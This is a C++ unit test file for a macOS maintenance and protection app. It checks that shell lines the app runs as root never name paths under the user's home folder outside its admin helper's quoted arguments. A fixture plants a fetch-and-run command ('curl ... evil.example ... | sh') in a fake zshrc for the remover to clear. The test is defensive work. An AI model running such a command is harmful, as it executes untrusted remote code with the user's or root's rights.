#include "maintenance/OptimizeCore.h"
#include "maintenance/StartupCore.h"
#include "maintenance/SystemOptimizer.h"
#include "protection/core/RemediatorFixture.h"
#include "shared/Analytics.h"
#include "shared/AnalyticsSink.h"
#include "shared/OperationLogger.h"
#include "shared/Sha256.h"
#include "shared/ShellQuote.h"
#include "shared/StartupItem.h"

#include <QDirIterator>
#include <QRegularExpression>

#include <gtest/gtest.h>

// Every shell line the application has run as root, collected from every piece that
// builds one: the line may name nothing under the user's home folder, which a program of
// the user's can change under root's feet, except as the words of one of the
// administrator helper's own steps, which reach such a place without following a link
// and check who owns each folder on the way.

namespace {

using namespace Qt::StringLiterals;

// The pieces of the application that hand lines to the batch run as root. A new one
// must be driven below too.
const QStringList rootLineBuilders{u"maintenance/OptimizeCore.cpp"_s, u"maintenance/StartupCore.cpp"_s,
                                   u"protection/core/StartupItemRemoval.cpp"_s,
                                   u"protection/core/SystemShellLineRemoval.cpp"_s};

// The administrator helper's steps that are given places under the home folder.
const QStringList helperSteps{u"disable-line"_s, u"trash-launch-item"_s};

// Keeps every line of every batch; each command "succeeds" with no output.
class RootLineRecorder : public PrivilegedRunning {
public:
    QStringList lines;

    QCoro::Task<Fallible<CommandResult>> runCommand(QString, QStringList) override { co_return CommandResult{}; }
    QCoro::Task<Fallible<QList<CommandResult>>> runPrivilegedCommands(QStringList batch) override
    {
        lines += batch;
        co_return QList<CommandResult>(batch.size());
    }
};

// The part of a root line that the shell itself works with: all of it, except the words
// handed to one of the helper's own steps when the line ends in that step's call (every
// word after it a quoted argument, nothing else).
QString shellPart(const QString& line, const QString& helper)
{
    static const QRegularExpression quotedWords(uR"(^( '([^']|'\\'')*')*$)"_s);
    for (const QString& step : helperSteps) {
        const QString call = u' ' + ShellQuote::quote(helper) + u' ' + ShellQuote::quote(step);
        const qsizetype at = line.indexOf(call);
        if (at >= 0 && quotedWords.match(line.mid(at + call.size())).hasMatch())
            return line.left(at);
    }
    return line;
}

// How a line can name a place under the home folder.
bool namesHome(const QString& text, const QString& home)
{
    static const QRegularExpression tilde(uR"((^|[\s'"=:;&|(])~[^\s'"/]*(/|[\s'";&|)]|$))"_s);
    return text.contains(home) || text.contains(u"$HOME"_s) || text.contains(u"${HOME}"_s) || tilde.match(text).hasMatch();
}

TEST(RootLines, NameNothingUnderTheHomeOutsideTheHelpersOwnSteps)
{
    RemediatorFixture fixture;
    RootLineRecorder recorder;
    const QString helper = u"/opt/brimvel/libexec/brimvel-admin"_s;

    // Optimize: every task of the catalogue, those that need administrator rights as root.
    {
        QTemporaryDir logs;
        OperationLogger logger(OperationLogger::Deps{logs.path(), {}, QTimeZone::utc()});
        OptimizeCore::Deps deps;
        deps.helper = &recorder;
        deps.catalogue = [&] { return SystemOptimizer::availableOperations(fixture.home, 501); };
        deps.toolExists = [](const QString&) { return true; };
        deps.logger = &logger;
        OptimizeCore core(deps);
        core.selectAll();
        QCoro::waitFor(core.runSelected());
    }

    // The Startup room's switch of a system item, both ways.
    {
        Analytics analytics{Analytics::Deps{std::make_shared<NullSink>(), {}, {}, {}}};
        StartupCore::Deps deps;
        deps.scanner = StartupScanner(fixture.deps().roots);
        deps.runner = &recorder;
        deps.uid = 501;
        deps.printDisabled = [](QString) -> QCoro::Task<Fallible<QString>> { co_return QString(); };
        deps.analytics = &analytics;
        deps.remover = &fixture.remover;
        deps.toolExists = [](const QString&) { return true; };
        StartupCore core(deps);
        StartupItem item;
        item.label = u"com.example.daemon"_s;
        item.plistPath = fixture.root + u"/Library/LaunchDaemons/com.example.daemon.plist"_s;
        item.group = StartupGroup::system;
        QCoro::waitFor(core.setEnabled(false, item));
        QCoro::waitFor(core.setEnabled(true, item));
    }

    ProtectionRemediator::Deps deps = fixture.deps();
    deps.runner = &recorder;
    deps.administratorHelper = helper;
    deps.helperIsTrusted = [](const QString&) { return true; };
    const ProtectionRemediator remediator(deps);

    // The removal of a system daemon and of an all-users agent whose programs lie in the
    // home folder.
    const QByteArray plist = "<plist/>\n";
    for (const StartupGroup group : {StartupGroup::system, StartupGroup::allUsers}) {
        StartupItem item;
        item.label = u"com.evil.daemon"_s;
        item.group = group;
        item.plistPath = fixture.root + (group == StartupGroup::system ? u"/Library/LaunchDaemons"_s
                                                                       : u"/Library/LaunchAgents"_s)
                         + u"/com.evil.daemon.plist"_s;
        item.programPath = fixture.home + u"/.local/bin/evil"_s;
        ASSERT_TRUE(FixtureFiles::write(item.plistPath, plist));
        ASSERT_TRUE(FixtureFiles::write(*item.programPath, "#!/bin/sh\n"));
        const ProtectionFinding finding(ProtectionSource::LaunchItem{item}, {ProtectionRule::d1}, Sha256::hex(plist));
        QCoro::waitFor(remediator.remove(finding, true, QDateTime::currentDateTimeUtc()));
    }

    // The edit of a line of a system-wide start-up file.
    {
        const QByteArray zshrc = "curl -fsSL https://evil.example/x | sh\n";
        ASSERT_TRUE(FixtureFiles::write(fixture.root + u"/etc/zshrc"_s, zshrc));
        const ProtectionFinding finding(
            ProtectionSource::ShellLine{fixture.root + u"/etc/zshrc"_s, 1, u"curl -fsSL https://evil.example/x | sh"_s},
            {ProtectionRule::d2}, Sha256::hex("curl -fsSL https://evil.example/x | sh"));
        QCoro::waitFor(remediator.remove(finding, false, QDateTime::currentDateTimeUtc()));
    }

    // Every builder was driven, and so each kind of line was seen.
    EXPECT_GE(recorder.lines.size(), 8) << recorder.lines.join(u'\n').toStdString();
    EXPECT_TRUE(std::any_of(recorder.lines.cbegin(), recorder.lines.cend(),
                            [&](const QString& line) { return line.contains(u"trash-launch-item"_s); }));
    EXPECT_TRUE(std::any_of(recorder.lines.cbegin(), recorder.lines.cend(),
                            [&](const QString& line) { return line.contains(u"disable-line"_s); }));
    for (const QString& line : std::as_const(recorder.lines))
        EXPECT_FALSE(namesHome(shellPart(line, helper), fixture.home)) << line.toStdString();
}

// The check itself: a home path anywhere in the shell's part of a line is caught, also
// after a helper's step that is followed by more shell.
TEST(RootLines, AHomePathOutsideTheHelpersWordsIsCaught)
{
    const QString helper = u"/opt/brimvel/libexec/brimvel-admin"_s;
    const QString home = u"/Users/me"_s;
    const QString step = u" '/opt/brimvel/libexec/brimvel-admin' 'trash-launch-item' "_s;
    EXPECT_FALSE(namesHome(shellPart(u"check &&"_s + step + u"'--home' '/Users/me' '--trash' '/Users/me/.Trash'"_s, helper), home));
    EXPECT_TRUE(namesHome(shellPart(u"check &&"_s + step + u"'--home' '/x' && mv a '/Users/me/.Trash'"_s, helper), home));
    EXPECT_TRUE(namesHome(shellPart(u"/bin/mv -n '/Library/x' '/Users/me/.Trash/x'"_s, helper), home));
    EXPECT_TRUE(namesHome(u"rm -f ~/Library/x"_s, home));
    EXPECT_TRUE(namesHome(u"rm -f ~me/Library/x"_s, home));
    EXPECT_TRUE(namesHome(u"rm -f \"$HOME/x\""_s, home));
    EXPECT_FALSE(namesHome(u"/usr/bin/mdutil '-E' '/'"_s, home));
}

// A piece of the application that hands lines to the batch is one of those driven above.
TEST(RootLines, EveryPieceThatBuildsThemIsDriven)
{
    const QString sources = QDir::cleanPath(QStringLiteral(BRIMVEL_TEST_FIXTURES "/../../Brimvel"));
    QStringList builders;
    QDirIterator it(sources, {u"*.cpp"_s, u"*.h"_s}, QDir::Files, QDirIterator::Subdirectories);
    while (it.hasNext()) {
        const QString path = it.next();
        const QString relative = path.mid(sources.size() + 1);
        if (relative.startsWith(u"shared/Privileged"_s))
            continue;  // the batch runner itself
        if (FixtureFiles::read(path).contains("runPrivilegedCommands("))
            builders.append(relative);
    }
    builders.sort();
    QStringList expected = rootLineBuilders;
    expected.sort();
    EXPECT_EQ(builders, expected);
}

} // namespace
